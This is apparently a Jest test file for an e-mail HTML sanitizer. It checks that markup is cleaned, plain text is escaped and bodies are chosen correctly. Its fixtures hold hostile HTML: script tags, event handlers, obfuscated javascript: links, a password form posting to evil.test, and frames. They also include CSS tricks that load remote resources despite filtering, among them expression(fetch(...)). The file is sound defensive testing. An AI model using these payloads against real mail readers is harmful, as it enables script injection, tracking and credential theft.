/*
 * Follows an e-mail body through its steps: choosing the body, escaping plain text, cleaning
 * markup and wrapping the result in a page. Two long samples are each cleaned once, and small
 * cases then look for fragments that must be gone or must remain. The expected fragments follow
 * the way sanitize-html writes markup, such as the ` />` that closes an image.
 */
import { emailBodyOf, emailDocument, escapeHtml, sanitizeEmailHtml, textToHtml } from './emailHtml';

/**
 * Most elements carry a path or word of their own, such as `collect` or `sheet.css`, which the
 * patterns below look for. An edit here must be matched there, or a pattern would pass because its
 * text was never in the sample.
 */
const HOSTILE = `<!doctype html><html><head>
<meta http-equiv="refresh" content="0;url=http://evil.test/">
<base href="http://evil.test/">
<link rel="stylesheet" href="http://evil.test/sheet.css">
<style>@import url(http://evil.test/import.css); body{background:red}</style>
<script>window.parent.hostileRan = true;</script>
</head><body>
<p onclick="window.parent.hostileRan = true" onmouseover="steal()">Olá, segue o pedido.</p>
<img src="http://files.test/logo.png" onerror="window.parent.hostileRan = true" alt="logo">
<img src="data:text/html;base64,PHNjcmlwdD4=" alt="fake">
<img src="data:image/png;base64,iVBORw0KGgo=" alt="inline">
<img src="cid:logo@mail" alt="embedded">
<a href="javascript:window.parent.hostileRan = true">Clique aqui</a>
<a href="JaVaScRiPt&colon;alert(1)">Outro</a>
<a href="vbscript:msgbox(1)">Velho</a>
<a href="//evil.test/relative">Relativo</a>
<a href="http://loja.quenora.test/pedido">Ver pedido</a>
<a href="mailto:suporte@quenora.test">Escreva</a>
<form action="http://evil.test/collect" method="post"><input name="senha" value="x"><button>Enviar</button></form>
<iframe src="http://evil.test/frame"></iframe>
<object data="http://evil.test/flash.swf"></object><embed src="http://evil.test/e.swf">
<svg onload="alert(1)"><circle r="5"></circle></svg>
<table style="width:100%"><tr><td bgcolor="#eeeeee">Total: R$ 10,00</td></tr></table>
</body></html>`;

describe('sanitizeEmailHtml on a hostile message', () => {
  // Runs while the suite is being collected, outside any test, and the cases below only read the
  // result.
  const clean = sanitizeEmailHtml(HOSTILE);

  // Several patterns look for an element's address or content as well as its tag, so leaving
  // either behind fails the case. The two script links differ in letter case and one writes its
  // colon as an entity, so that pattern ignores case and also searches for the entity.
  it.each([
    ['a script', /<script|hostileRan = true;<\/script>/i],
    ['an inline handler', /\son\w+=/i],
    ['a javascript: link', /javascript|&colon;/i],
    ['a vbscript: link', /vbscript/i],
    ['a protocol-relative link', /\/\/evil\.test\/relative/],
    ['a form or its field', /<form|<input|collect/i],
    ['a frame', /<iframe|evil\.test\/frame/i],
    ['a plug-in', /<object|<embed|swf/i],
    ['a remote sheet', /<link|sheet\.css|import\.css|<style/i],
    ['a refresh or base', /<meta|<base|refresh/i],
    ['an svg', /<svg|<circle/i],
    ['a data address that is not a picture', /data:text/i],
  ])('drops %s', (_, pattern) => {
    expect(clean).not.toMatch(pattern);
  });

  // Refused links lose their address but not their text, so 'Clique aqui' must still be there. The
  // `cid:` and `data:` pictures pass through the scheme list made for `img`; the general list has
  // neither.
  it.each([
    ['its text', 'Olá, segue o pedido.'],
    ['its http link', '<a href="http://loja.quenora.test/pedido">Ver pedido</a>'],
    ['its mail link', '<a href="mailto:suporte@quenora.test">Escreva</a>'],
    ['its remote picture', '<img src="http://files.test/logo.png" alt="logo" />'],
    ['its inline picture', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="inline" />'],
    ['its embedded picture', '<img src="cid:logo@mail" alt="embedded" />'],
    ['the link texts', 'Clique aqui'],
    ['its table', '<td bgcolor="#eeeeee">Total: R$ 10,00</td>'],
  ])('keeps %s', (_, fragment) => {
    // Whole elements are compared, so a leftover attribute fails too: the logo must come out with
    // `src` and `alt` but without its `onerror`.
    expect(clean).toContain(fragment);
  });
});

// Every way a mail's styles could load from the sender's server when the mail is shown.
const LOADING_STYLES = String.raw`<div style="background-image:url(http://evil.test/bg.png);color:#333">Oi</div>
<ul style="list-style-image:url('http://evil.test/dot.png');margin:0"><li>item</li></ul>
<p style="border-image:url(http://evil.test/border.png) 30 round;padding:4px">borda</p>
<p style="cursor:url(http://evil.test/c.cur),auto">cursor</p>
<p style="background:image-set('http://evil.test/set.png' 1x)">set</p>
<p style="background:-webkit-image-set(url(http://evil.test/wset.png) 1x)">wset</p>
<p style="width:expression(fetch('http://evil.test/expr'))">expr</p>
<p style="BACKGROUND:URL(http://evil.test/upper.png)">upper</p>
<p style="background:u\rl(http://evil.test/escaped.png)">escaped</p>
<p style="background:\75 rl(http://evil.test/hex.png)">hex</p>
<p style="background:u/**/rl(http://evil.test/comment.png)">comment</p>
<p style="background:u&#114;l(http://evil.test/entity.png)">entity</p>
<p style="background:url&#x20;(http://evil.test/blank.png)">blank</p>
<p style="color:red/*;background:url(http://evil.test/hidden.png)*/">hidden</p>
<p style="font-family:&quot;Segoe UI&quot;, Arial;font-weight:bold">fonte</p>
<table background="http://evil.test/table.png"><tr><td style="background:#eee">célula</td></tr></table>
<img srcset="http://evil.test/srcset.png 2x" src="https://files.test/ok.png" alt="ok">
<video poster="http://evil.test/poster.png" src="http://evil.test/v.mp4"></video>
<audio src="http://evil.test/a.mp3"></audio>
<input type="image" src="http://evil.test/input.png">
<link rel="prefetch" href="http://evil.test/prefetch">`;

describe('sanitizeEmailHtml on a mail whose styles load from its sender', () => {
  // The sample is a `String.raw` text, so `u\rl` keeps its backslash; in an ordinary template `\r`
  // would become a carriage return and the escape would go untested.
  const clean = sanitizeEmailHtml(LOADING_STYLES);

  it('keeps no address of the sender anywhere', () => {
    // The addresses to be dropped all share one host, so a single pattern covers every way of
    // writing them. The picture that may stay uses another host and does not trip it.
    expect(clean).not.toMatch(/evil\.test/);
  });

  // Only the loading declaration goes: the first `div` loses its background and keeps
  // `color:#333`. When nothing is left the attribute goes as well, hence `<p>cursor</p>`. The font
  // names arrive with `&quot;` decoded, so the semicolon of that entity does not split the
  // declaration, and the quotes are escaped again on output.
  it.each([
    ['the plain colour', '<div style="color:#333">Oi</div>'],
    ['the list margin', '<ul style="margin:0">'],
    ['the padding', '<p style="padding:4px">borda</p>'],
    ['a paragraph without its style', '<p>cursor</p>'],
    ['the fonts', '<p style="font-family:&quot;Segoe UI&quot;, Arial;font-weight:bold">fonte</p>'],
    ['the cell colour', '<td style="background:#eee">célula</td>'],
    ['the picture', '<img src="https://files.test/ok.png" alt="ok" />'],
  ])('keeps %s', (_, fragment) => {
    expect(clean).toContain(fragment);
  });
});

describe('escaping plain text', () => {
  // Escaping is a single pass over the original characters, so the `&` of an inserted `&lt;` is
  // not escaped a second time.
  it.each([
    ['a < b & c > d', 'a &lt; b &amp; c &gt; d'],
    ['"quoted" \'single\'', '&quot;quoted&quot; &#39;single&#39;'],
    ['<script>alert(1)</script>', '&lt;script&gt;alert(1)&lt;/script&gt;'],
    ['plain', 'plain'],
  ])('%p is %p', (text, escaped) => {
    expect(escapeHtml(text)).toBe(escaped);
  });

  // `\r\n` counts as one break, so 'a\r\nb\rc' gets two `<br>`, not three. Escaping comes before
  // the breaks are put in; the other way round, the `<br>` tags would show as text.
  it.each([
    ['linha 1\nlinha 2', 'linha 1<br>linha 2'],
    ['a\r\nb\rc', 'a<br>b<br>c'],
    ['<b>\n</b>', '&lt;b&gt;<br>&lt;/b&gt;'],
  ])('text %p becomes %p', (text, html) => {
    expect(textToHtml(text)).toBe(html);
  });
});

describe('emailBodyOf', () => {
  // The cast lets a case pass shapes that the message type may not allow, such as a number for a
  // body. Leaving out `content` gives 'conteúdo', which marks the fallback; only an explicit null
  // takes it away.
  const mail = (email: unknown, content: string | null = 'conteúdo') =>
    ({ content, contentAttributes: { email } }) as Parameters<typeof emailBodyOf>[0];

  // An empty string or a value that is not text counts as no body, and the next source is tried.
  // In the last case the two heights are identical, and `replace` with a string pattern removes
  // just the first, so the inner paragraph keeps its own.
  it.each([
    [
      'the HTML body first',
      mail({ htmlContent: { full: '<p>html</p>' }, textContent: { full: 'text' } }),
      '<p>html</p>',
    ],
    ['the text body joined by breaks', mail({ textContent: { full: 'a\nb' } }), 'a<br>b'],
    ['the escaped text body', mail({ textContent: { full: '<i>x</i>' } }), '&lt;i&gt;x&lt;/i&gt;'],
    ['the content without bodies', mail({ htmlContent: { full: '' } }), 'conteúdo'],
    ['nothing at all', mail(undefined, null), ''],
    ['a body that is not text', mail({ htmlContent: { full: 7 } }), 'conteúdo'],
    [
      'only the first full height',
      mail({
        htmlContent: { full: '<div style="height:100%;"><p style="height:100%;">x</p></div>' },
      }),
      '<div style=""><p style="height:100%;">x</p></div>',
    ],
  ])('%s', (_, item, body) => {
    expect(emailBodyOf(item)).toBe(body);
  });
});

describe('emailDocument', () => {
  it.each([
    [false, false],
    [true, true],
  ])('outgoing %p fixes the light scheme %p', (outgoing, light) => {
    // The body is placed between the tags exactly as given. `emailDocument` does no cleaning, so
    // its callers must pass markup that has already been through `sanitizeEmailHtml`.
    const page = emailDocument('<p>x</p>', outgoing);
    expect(page).toContain('<meta name="viewport" content="width=device-width, user-scalable=no">');
    expect(page).toContain('font-size:16px');
    expect(page).toContain('img{max-width:100%;}');
    expect(page).toContain('<body><p>x</p></body>');
    // An outgoing page must hold both strings, because the light scheme and the dark text colour
    // are set together.
    expect(page.includes('color-scheme:light') && page.includes('#111827')).toBe(light);
  });
});
